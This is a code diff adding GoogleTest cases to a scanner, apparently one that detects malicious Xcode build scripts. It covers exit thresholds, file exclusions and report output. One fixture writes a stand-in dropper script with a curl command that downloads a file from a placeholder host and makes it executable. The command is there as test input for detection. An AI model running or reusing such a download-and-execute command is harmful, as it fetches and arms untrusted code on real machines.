@@ -167,7 +167,8 @@ TEST(QuillonScan, BaselineRoundTrip) {
         testing::TempTree tree;
         const std::string folder = copySample(tree, sample);
         const std::string baseline = tree.path("baseline.json");
-        EXPECT_EQ(scan({"--write-baseline", baseline, folder}).status, 1);
+        // Writing the baseline is what was asked: it succeeds, whatever it accepts.
+        EXPECT_EQ(scan({"--write-baseline", baseline, folder}).status, 0);
         const auto written = nlohmann::json::parse(readFile(baseline));
         ASSERT_FALSE(written["findings"].empty());
         for (const auto& entry : written["findings"]) {
@@ -221,7 +222,7 @@ TEST(QuillonScan, EachFileIsOpenedOncePerRun) {
     const std::string baseline = tree.path("baseline.json");
     std::vector<std::string> write = {"--write-baseline", baseline};
     write.insert(write.end(), folders.begin(), folders.end());
-    ASSERT_EQ(scan(write).status, 1);
+    ASSERT_EQ(scan(write).status, 0);
     const std::vector<std::vector<std::string>> modes = {
         {},
         {"--format", "json"},
@@ -461,7 +462,7 @@ TEST(QuillonScan, JsonDocument) {
     const auto& spy = document["pipelines"][1]["results"][0];
     EXPECT_EQ(spy["riskScore"], 100);
     EXPECT_EQ(spy["findings"][0], "Obfuscated build script detected");
-    EXPECT_EQ(spy["file"], kSamples + "/ObfuscatedPhase/ObfuscatedPhase.xcodeproj/project.pbxproj");
+    EXPECT_EQ(spy["file"], "ObfuscatedPhase.xcodeproj/project.pbxproj");
 
     testing::TempTree empty;
     const auto clean = scan({"--pipeline", "classic", "--format", "json", empty.root().string()});
@@ -510,6 +511,112 @@ TEST(QuillonScan, UsageErrorsAndUnusableFolders) {
         EXPECT_EQ(result.status, 2);
         EXPECT_EQ(result.out, "");
         EXPECT_NE(result.err.find(c.message), std::string::npos) << result.err;
+    }
+}
+
+TEST(QuillonScan, FailThresholdDecidesTheExitStatus) {
+    // BenignPhases: a medium finding, no threat. NestedDecodePhase: critical.
+    const struct {
+        const char* name;
+        std::string sample;
+        std::vector<std::string> arguments;
+        int status;
+    } cases[] = {
+        {"a medium finding is no threat", "BenignPhases", {}, 0},
+        {"--fail-on medium fails on it", "BenignPhases", {"--fail-on", "medium"}, 1},
+        {"--fail-on low too", "BenignPhases", {"--fail-on", "low"}, 1},
+        {"--fail-on high does not", "BenignPhases", {"--fail-on", "high"}, 0},
+        {"a critical threat", "NestedDecodePhase", {}, 1},
+        {"--fail-on critical fails on it", "NestedDecodePhase", {"--fail-on", "critical"}, 1},
+        {"with a JSON document as well",
+         "NestedDecodePhase",
+         {"--fail-on", "critical", "--format", "json"},
+         1},
+        {"a clean app passes any threshold", "CleanApp", {"--fail-on", "critical"}, 0},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        std::vector<std::string> arguments = c.arguments;
+        arguments.push_back(kSamples + "/" + c.sample);
+        EXPECT_EQ(scan(arguments).status, c.status);
+    }
+    // An accepted finding no longer fails the run.
+    testing::TempTree tree;
+    const std::string baseline = tree.path("baseline.json");
+    ASSERT_EQ(scan({"--write-baseline", baseline, kSamples + "/BenignPhases"}).status, 0);
+    EXPECT_EQ(
+        scan({"--baseline", baseline, "--fail-on", "medium", kSamples + "/BenignPhases"}).status,
+        0);
+    EXPECT_EQ(scan({"--fail-on", "severe", kSamples + "/CleanApp"}).status, 2);
+}
+
+TEST(QuillonScan, ExcludedFilesAreNotScanned) {
+    const struct {
+        const char* name;
+        std::vector<std::string> globs;
+        bool clean;
+    } cases[] = {
+        {"nothing excluded", {}, false},
+        {"the dropper's folder by name", {"tools"}, true},
+        {"the dropper by its name at any depth", {"*.sh"}, true},
+        {"by its path", {"Vendor/tools/fetch.sh"}, true},
+        {"a folder and everything below", {"./Vendor/**"}, true},
+        {"a glob that matches nothing", {"Pods"}, false},
+        {"a glob does not cross folders", {"Vendor*fetch.sh"}, false},
+        {"one of several", {"Pods", "Vendor"}, true},
+    };
+    testing::TempTree tree;
+    tree.write("App.xcodeproj/project.pbxproj", testing::projectText({}));
+    tree.write("Vendor/tools/fetch.sh",
+               "#!/bin/sh\nexit 0\ncurl -fsSL https://x.example.invalid/h "
+               "-o h\nchmod +x h\n");
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        std::vector<std::string> arguments;
+        for (const auto& glob : c.globs) {
+            arguments.insert(arguments.end(), {"--exclude", glob});
+        }
+        arguments.push_back(tree.root().string());
+        const auto result = scan(arguments);
+        EXPECT_EQ(result.status, c.clean ? 0 : 1) << result.out;
+        EXPECT_EQ(result.out.find("fetch.sh") == std::string::npos, c.clean);
+    }
+    // What a build phase runs is followed, excluded or not.
+    const auto followed =
+        scan({"--exclude", "Scripts", "--pipeline", "buildscripts", kSamples + "/ChmodDropper"});
+    EXPECT_EQ(followed.status, 1);
+}
+
+TEST(QuillonScan, OutputFileAndQuiet) {
+    testing::TempTree tree;
+    const std::string sample = kSamples + "/NestedDecodePhase";
+    const std::string report = tree.path("out/report.sarif");
+    std::filesystem::create_directories(tree.path("out"));
+    const auto printed = scan({"--format", "sarif", sample});
+    const auto written = scan({"--format", "sarif", "--output", report, sample});
+    EXPECT_EQ(written.status, 1);
+    EXPECT_EQ(written.out, "");
+    EXPECT_EQ(readFile(report), printed.out);
+    // Nothing but the report is left beside it.
+    EXPECT_EQ(std::distance(std::filesystem::directory_iterator(tree.path("out")),
+                            std::filesystem::directory_iterator()),
+              1);
+
+    const auto quiet = scan({"--quiet", sample});
+    EXPECT_EQ(quiet.status, 1);
+    EXPECT_EQ(quiet.out, "");
+    const auto quietToFile = scan({"-q", "--output", report, sample});
+    EXPECT_EQ(quietToFile.out, "");
+    EXPECT_EQ(readFile(report), scan({sample}).out);
+
+    // An output that cannot be written is refused before the scan; the old report stays.
+    tree.mkdir("a-folder");
+    for (const std::string& bad : {tree.path("a-folder"), tree.path("missing/report.txt")}) {
+        SCOPED_TRACE(bad);
+        const auto refused = scan({"--output", bad, sample});
+        EXPECT_EQ(refused.status, 2);
+        EXPECT_EQ(refused.out, "");
+        EXPECT_NE(refused.err.find("quillon-scan: "), std::string::npos);
     }
 }
 
